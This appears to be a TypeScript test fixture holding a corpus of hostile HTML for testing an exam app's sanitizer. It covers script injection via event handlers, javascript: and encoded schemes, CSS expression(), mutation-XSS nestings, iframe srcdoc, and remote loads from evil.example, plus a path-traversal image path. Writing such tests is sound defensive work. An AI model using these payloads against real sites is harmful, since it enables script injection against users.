/**
 * Server HTML written to run code, leave the app or load from elsewhere. Each
 * payload, if it ever ran, would change the page's canary or open a dialog.
 */
export const PWN = "window.__canary='pwned',alert(1)";

/**
 * Where the links that may be followed point: the launcher may get these and
 * nothing else (a Markdown link inside TeX stays text where no opener is given).
 */
export const goodLinks = ['https://good.example/a', 'https://good.example/md'];

/**
 * Position matters as well as content: the test builds ids from the index (99000 + i for
 * questions, 99500 + i for passages) and takes its expected counts from the length, so question
 * ids must stay below 99900, where its extra questions begin. It also joins all the HTML into one
 * string, so an entry with unclosed tags runs into those after it. Backslashes are doubled for
 * TypeScript: u\\72 l( reaches the page as u\72 l(, which CSS reads as url(. The good link and the
 * exam picture must still work, which shows that cleaning does not simply drop everything.
 */
export const hostileCorpus: [name: string, html: string][] = [
  ['script tag', `<p>before</p><script>${PWN}</script><p>after</p>`],
  ['img onerror', `<p><img src=x onerror="${PWN}"></p>`],
  ['upper-case ONERROR', `<p><IMG SRC=x ONERROR="${PWN}"></p>`],
  ['svg onload', `<svg onload="${PWN}"><circle r="1"/></svg>`],
  ['span onmouseover', `<p><span onmouseover="${PWN}" onclick="${PWN}">hover</span></p>`],
  ['javascript link', `<p><a href="javascript:${PWN}">js link</a></p>`],
  ['upper-case scheme', `<p><a href="JAVASCRIPT:${PWN}">JS LINK</a></p>`],
  ['entity-split scheme', `<p><a href="jav&#x09;ascript:${PWN}">split link</a></p>`],
  ['entity-encoded scheme', `<p><a href="&#106;&#97;&#118;&#97;script:${PWN}">coded</a></p>`],
  ['data link', `<p><a href="data:text/html,<script>${PWN}</script>">data link</a></p>`],
  ['a good link', `<p><a href="${goodLinks[0]}">good link</a></p>`],
  ['http link', '<p><a href="http://plain.example/">plain http</a></p>'],
  ['CSS url()', `<p style="background:url(https://evil.example/bg.png)">bg</p>`],
  ['CSS javascript url()', `<p style="background:url(javascript:${PWN})">bg2</p>`],
  ['CSS expression()', `<p style="width:expression(${PWN})">expr</p>`],
  ['CSS escaped url', `<p style="background: u\\72 l(https://evil.example/esc.png)">esc</p>`],
  [
    'style element',
    '<style>@import "https://evil.example/x.css"; p{background:url(https://evil.example/s.png)}</style><p>styled</p>',
  ],
  ['audio src', `<audio autoplay src="https://evil.example/a.mp3" onplay="${PWN}"></audio>`],
  [
    'video poster',
    `<video autoplay poster="https://evil.example/p.png" src="data:video/mp4,AAAA"><source src="https://evil.example/v.mp4"></video>`,
  ],
  ['remote picture', '<p><img src="https://evil.example/11/questions/images/a.png"></p>'],
  ['data picture', '<p><img src="data:image/png;base64,iVBORw0KGgo="></p>'],
  ['climbing picture', '<p><img src="11/%2e%2e/%2e%2e/etc/passwd"></p>'],
  ['exam picture', '<p><img src="12/questions/images/2204-0" alt="chart"></p>'],
  ['srcset picture', '<p><img srcset="https://evil.example/s.png 2x" src="x"></p>'],
  ['svg use', `<svg><use href="data:image/svg+xml,<svg onload=${PWN}/>"/></svg>`],
  ['svg use xlink', '<svg><use xlink:href="https://evil.example/s.svg#x"/></svg>'],
  [
    'svg animate',
    `<svg><a><animate attributeName="href" to="javascript:${PWN}"/><text>svg a</text></a></svg>`,
  ],
  ['svg set', `<svg><set attributeName="onmouseover" to="${PWN}"/></svg>`],
  ['svg foreignObject', `<svg><foreignObject><img src=x onerror="${PWN}"></foreignObject></svg>`],
  ['svg image', '<svg><image href="https://evil.example/i.png"/></svg>'],
  ['iframe', `<iframe src="javascript:${PWN}"></iframe>`],
  ['iframe remote', '<iframe src="https://evil.example/frame"></iframe>'],
  ['iframe srcdoc', `<iframe srcdoc="<script>${PWN}</script>"></iframe>`],
  ['srcdoc on a div', `<div srcdoc="<script>${PWN}</script>">x</div>`],
  ['object', `<object data="javascript:${PWN}"></object>`],
  ['embed', '<embed src="https://evil.example/e.swf">'],
  [
    'form',
    `<form action="https://evil.example/f"><input autofocus onfocus="${PWN}"><button formaction="javascript:${PWN}">b</button></form>`,
  ],
  ['base', '<base href="https://evil.example/"><p><img src="12/questions/images/2204-0"></p>'],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${PWN}">`],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/l.css">'],
  ['mXSS svg/p/style', `<svg><p><style><img src=x onerror="${PWN}"></style></p></svg>`],
  ['mXSS noscript', `<noscript><p title="</noscript><img src=x onerror=${PWN}>"></p></noscript>`],
  ['mXSS math/mtext/table', `<math><mtext><table><mglyph><style><img src=x onerror="${PWN}">`],
  [
    'mXSS annotation-xml',
    `<math><annotation-xml encoding="text/html"><img src=x onerror="${PWN}"></annotation-xml></math>`,
  ],
  [
    'TeX href',
    `<p><latex>\\href{javascript:${PWN}}{tex link} $\\href{javascript:${PWN}}{x}$</latex></p>`,
  ],
  [
    'TeX url',
    `<p><latex>$\\url{javascript:${PWN}}$ and $\\url{https://evil.example/u}$</latex></p>`,
  ],
  ['TeX includegraphics', '<p><latex>$\\includegraphics{https://evil.example/g.png}$</latex></p>'],
  [
    'Markdown links',
    `<p><latex>[md js](javascript:${PWN}) [md data](data:text/html,x) [md good](${goodLinks[1]}) ![pic](https://evil.example/m.png) <img src=x onerror="${PWN}"></latex></p>`,
  ],
];
